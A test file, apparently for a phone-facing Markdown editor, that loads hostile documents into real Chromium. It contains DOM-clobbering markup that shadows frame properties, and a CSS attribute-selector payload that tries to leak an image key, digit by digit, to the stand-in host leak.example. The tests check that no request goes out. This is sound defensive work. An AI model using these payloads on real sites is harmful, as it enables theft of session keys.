// Hostile documents on the phone page, in real Chromium against the real server: names that would
// shadow the frame's own properties, and styles that would send the preview's addresses away.
import fs from 'node:fs';
import path from 'node:path';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import type { TestServer } from './lan-harness.ts';
import { launchPhoneBrowser, openDoc, openPhoneOn, previewText, typeInFirstParagraph } from './phone-browser.ts';

// A 2 x 2 red PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAFklEQVR4nGP8z8DAwMDAxMDAwMDAAAANHQEDasKb6QAAAABJRU5ErkJggg==',
  'base64',
);

let browser: Browser;
let context: BrowserContext | undefined;
let page: Page;
let t: TestServer | undefined;

beforeAll(async () => {
  browser = await launchPhoneBrowser();
});

afterAll(async () => {
  await browser?.close();
});

afterEach(async () => {
  await context?.close();
  await t?.close();
  context = undefined;
  t = undefined;
});

describe('a document naming the frame\'s own properties', () => {
  it.each([
    ['<img name="body" src="a.png">'],
    ['<form name="body"><input name="x"></form>'],
    ['<img name="getElementById" src="a.png">'],
    ['<img name="querySelector" src="a.png"><img name="getSelection" src="a.png">'],
    ['<img id="getSelection" src="a.png"><a name="addEventListener">锚</a>'],
  ])('%s: editing types into the text, saves only it, and the next document renders', async (hostile) => {
    const original = `# 标题\n\n正文。\n\n${hostile}\n\n结尾。\n`;
    ({ t, context, page } = await openPhoneOn(browser, { 'a.md': original, 'a.png': PNG, 'b.md': '# 第二篇\n\n内容。\n' }));
    page.on('dialog', (dialog) => void dialog.dismiss());
    const errors: string[] = [];
    page.on('pageerror', (error) => errors.push(error.message));
    await openDoc(page, 'a.md');
    await typeInFirstParagraph(page, '改');
    expect(await previewText(page)).toContain('正文。改');
    await page.click('#btn-save');
    await page.waitForSelector('#toast:not(.hidden):has-text("已保存到电脑")');
    expect(fs.readFileSync(path.join(t!.root, 'a.md'), 'utf8')).toBe(original.replace('正文。', '正文。改'));
    await openDoc(page, 'b.md');
    expect(await previewText(page)).toBe('第二篇\n\n内容。');
    expect(errors).toEqual([]);
  });
});

describe('a document whose style reads its image addresses', () => {
  it('finds no key in them to send away, and the images still show', async () => {
    ({ t, context, page } = await openPhoneOn(browser, { 'a.png': PNG }));
    page.on('dialog', (dialog) => void dialog.dismiss());
    const key = (await context!.cookies()).find((cookie) => cookie.name.startsWith('tarv_img_'))!;
    expect(key.httpOnly).toBe(true);
    // Attribute selectors on the image's address: one probe for "k=", one for each first digit of a key.
    const probes = ['k=', ...'0123456789abcdef'].map((piece) => `img[src*="${piece === 'k=' ? piece : `k=${piece}`}"]{background-image:url(https://leak.example/${encodeURIComponent(piece)})}`);
    fs.writeFileSync(path.join(t!.root, 'a.md'), `# 收到的文章\n\n<style>${probes.join('')}</style>\n\n![a](a.png)\n`);
    const leaked: string[] = [];
    await context!.route('https://leak.example/**', (route) => {
      leaked.push(route.request().url());
      return route.fulfill({ body: '' });
    });
    await page.reload();
    await page.waitForSelector('#tree .row');
    await openDoc(page, 'a.md');
    const frame = page.frames().find((f) => f !== page.mainFrame())!;
    await expect.poll(() => frame.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
    await frame.locator('img').click();
    await expect.poll(() => page.locator('#lightbox-img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(2);
    await page.waitForTimeout(300);
    expect(leaked).toEqual([]);
    expect(await frame.content()).not.toContain(key.value);
  });
});
